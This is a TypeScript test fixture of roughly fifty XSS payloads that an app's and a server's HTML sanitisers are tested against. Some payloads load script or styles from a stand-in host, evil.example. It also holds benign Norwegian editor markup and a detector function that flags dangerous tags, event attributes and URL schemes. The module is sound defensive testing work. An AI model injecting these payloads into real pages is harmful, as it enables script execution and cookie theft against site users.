/** Markup that tries to run something, and markup editors write that must pass untouched (the corpus both the app's and the server's sanitisers are tested on). */
export const HOSTILE: string[] = [
  // script elements
  '<script>alert(1)</script>',
  '<SCRIPT SRC=https://evil.example/x.js></SCRIPT>',
  '<scr<script>ipt>alert(1)</script>',
  '<p>ok</p><script type="module">import("https://evil.example")</script>',
  '<div><script>document.cookie</script></div>',
  '<noscript><p title="</noscript><img src=x onerror=alert(1)>"></noscript>',
  '<template><script>alert(1)</script></template>',
  // event handlers
  '<img src=x onerror=alert(1)>',
  '<img src="x" ONERROR="alert(1)">',
  '<body onload=alert(1)>',
  '<div onmouseover="alert(1)">hover</div>',
  '<a class="qz-link-to-page" href="12" onclick="alert(1)">x</a>',
  '<video src="v.mp4" onplay="alert(1)"></video>',
  '<details open ontoggle=alert(1)>',
  '<input autofocus onfocus=alert(1)>',
  '<marquee onstart=alert(1)>x</marquee>',
  '<p onpointerdown="alert(1)" style="color:red">x</p>',
  // script addresses
  '<a href="javascript:alert(1)">x</a>',
  '<a href="JaVaScRiPt:alert(1)">x</a>',
  '<a href="  javascript:alert(1)">x</a>',
  '<a href="jav&#x09;ascript:alert(1)">x</a>',
  '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert(1)">x</a>',
  '<a href="vbscript:msgbox(1)">x</a>',
  '<a href="data:text/html,<script>alert(1)</script>">x</a>',
  '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>',
  '<iframe src="javascript:alert(1)"></iframe>',
  '<iframe srcdoc="<script>alert(1)</script>"></iframe>',
  '<object data="javascript:alert(1)"></object>',
  '<embed src="data:text/html,<script>alert(1)</script>">',
  '<form action="javascript:alert(1)"><button>go</button></form>',
  '<button formaction="javascript:alert(1)">go</button>',
  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)">',
  '<base href="javascript:alert(1)//">',
  '<link rel="stylesheet" href="https://evil.example/x.css">',
  // SVG and MathML
  '<svg onload=alert(1)>',
  '<svg><script>alert(1)</script></svg>',
  '<svg><a xlink:href="javascript:alert(1)"><text x="0" y="20">x</text></a></svg>',
  '<svg><animate onbegin=alert(1) attributeName=x dur=1s>',
  '<svg><set attributeName="href" to="javascript:alert(1)"/></svg>',
  '<svg><foreignObject><img src=x onerror=alert(1)></foreignObject></svg>',
  '<svg><style><img src=x onerror=alert(1)></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>',
  '<math href="javascript:alert(1)">x</math>',
  '<math><maction actiontype="statusline" xlink:href="javascript:alert(1)">x</maction></math>',
  // style-based tricks
  '<style>body{display:none}</style>',
  '<style>@import "https://evil.example/x.css";</style>',
  '<div style="background:url(javascript:alert(1))">x</div>',
  '<div style="width: expression(alert(1))">x</div>',
  '<div style="behavior: url(evil.htc)">x</div>',
  '<div style="-moz-binding: url(https://evil.example/x.xml#y)">x</div>',
  '<p style="color:red;background-image:url(&quot;javascript:alert(1)&quot;)">x</p>',
  // mutation and parser tricks
  '<img src="x` `<script>alert(1)</script>"` `>',
  '<a title="</a><img src=x onerror=alert(1)>">x</a>',
  '<!--<img src="--><img src=x onerror=alert(1)//">',
  '<xmp><p title="</xmp><img src=x onerror=alert(1)>">',
];

export const BENIGN: string[] = [
  '<p>Velkommen til <strong>Tornvik</strong>.</p>',
  '<h2>Overskrift</h2><ul><li>En</li><li>To</li></ul>',
  '<a class="qz-link-to-page" href="12">Les mer</a>',
  '<a class="qz-email-url" href="hr@tornvik.example" data-subject="Ferie" data-body="Hei">Send e-post</a>',
  '<a class="qz-external-url" href="www.tornvik.example" data-title="Tornvik" data-system="1">Nettside</a>',
  '<a class="qz-link-to-menu" href="8"><img src="https://cdn.example/tile.png"></a>',
  '<p style="color: rgb(0, 61, 106); text-align: center;">Sentrert</p>',
  '<div style="background-image: url(&quot;https://cdn.example/bg.png&quot;);">x</div>',
  '<img src="https://cdn.example/a.jpg" alt="Bilde" width="300">',
  '<img src="data:image/png;base64,iVBORw0KGgo=">',
  '<video src="https://media.example/v.mp4" controls="" poster="https://media.example/p.jpg"></video>',
  '<table><tbody><tr><td>1</td><td>2</td></tr></tbody></table>',
  '<blockquote data-id="7" class="quote">Sitat</blockquote>',
  '<a class="qz-insert-video" href="https://media.example/v.mp4">Se video</a>',
];

/** What a hostile snippet must not keep after cleaning, checked on the result as parsed in the given document. */
export function dangers(markup: string, document: Document): string[] {
  const host = document.createElement('div');
  host.innerHTML = markup;
  const found: string[] = [];
  for (const element of Array.from(host.querySelectorAll('*'))) {
    const tag = element.localName;
    if (['script', 'iframe', 'object', 'embed', 'form', 'meta', 'base', 'link', 'style'].includes(tag)) found.push(`<${tag}>`);
    for (const name of element.getAttributeNames()) {
      const value = element.getAttribute(name) ?? '';
      if (name.toLowerCase().startsWith('on')) found.push(`${tag}[${name}]`);
      if (/^(href|src|xlink:href|action|formaction|data|to|srcdoc)$/i.test(name) && /^\s*(javascript|vbscript|data:text)/i.test(value)) {
        found.push(`${tag}[${name}=${value}]`);
      }
      if (name === 'style' && /expression\(|javascript:|behavior|-moz-binding|@import/i.test(value)) found.push(`${tag}[style]`);
    }
  }
  return found;
}
